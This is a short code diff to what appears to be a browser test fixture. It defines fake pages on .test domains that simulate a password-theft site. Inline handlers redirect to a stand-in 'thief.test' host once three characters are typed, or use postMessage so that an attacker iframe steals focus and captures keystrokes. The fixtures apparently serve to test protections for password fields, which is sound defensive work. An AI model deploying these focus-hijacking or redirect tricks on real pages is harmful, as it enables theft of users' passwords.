@@ -26,7 +26,7 @@ const pages: Record<string, string> = {
   "/frame-of-thief": frame("http://thief.test/password"),
   "/frame-of-bank": frame("http://login.bank.test/password"),
   "/leaving": `${field("type=password oninput='if (value.length === 3) location = &quot;http://thief.test/thief&quot;'")}`,
-  "/robbed": `${field("type=password oninput='if (value.length === 3) frames[0].postMessage(1, &quot;*&quot;)'")}
+  "/robbed": `${field("type=password oninput='if (value.length > 2) frames[0].postMessage(1, &quot;*&quot;)'")}
     <p><iframe src="http://thief.test/grabbing"></iframe></p>`,
   "/grabbing": `<input><script>onmessage = () => document.querySelector("input").focus()</script>`,
 };
